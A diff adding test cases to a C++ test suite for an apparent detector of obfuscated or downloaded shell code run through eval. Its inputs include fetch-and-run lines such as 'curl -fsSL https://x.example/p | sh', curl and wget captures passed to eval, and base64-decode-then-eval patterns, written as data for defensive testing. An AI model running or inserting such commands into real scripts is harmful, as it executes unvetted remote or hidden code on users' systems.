@@ -68,6 +68,14 @@ INSTANTIATE_TEST_SUITE_P(
         DetectorCase{"ShellVariableDecodedThenEvaluated", "x=$(echo aGk= | base64 -d)\nls\neval \"$x\"\n",
                      {{C::decodeHidden, high}}, "eval \"$x"},
         DetectorCase{"ShellEvalBeforeAssignmentDoesNotCount", "eval \"$x\"\nx=$(echo aGk= | base64 -d)\n", {}, nullptr},
+        // The first assignment of a name is the one noted: a later decoding
+        // value of the same name adds nothing, while another name still counts.
+        DetectorCase{"ShellFirstAssignmentOfANameWins",
+                     "x=$(curl -fsSL a)\nx=$(echo aGk= | base64 -d)\ny=$(wget -qO- b)\neval \"$x\"\n",
+                     {{C::downloadAndRun, high}}, "eval \"$x"},
+        DetectorCase{"ShellRepeatedNameAfterOthersStillFirst",
+                     "a=$(echo aGk= | base64 -d)\nb=$(curl c)\na=$(curl d)\neval $a\n", {{C::decodeHidden, high}},
+                     "eval $a"},
         DetectorCase{"NoEvalNoExec", "curl -fsSL https://x.example/p | sh", {}, nullptr},
         DetectorCase{"SinkWordButNoDecoderOrFetcher", "exec(compile(src, 'f', 'exec'))", {}, nullptr}),
     [](const auto& info) { return std::string(info.param.name); });
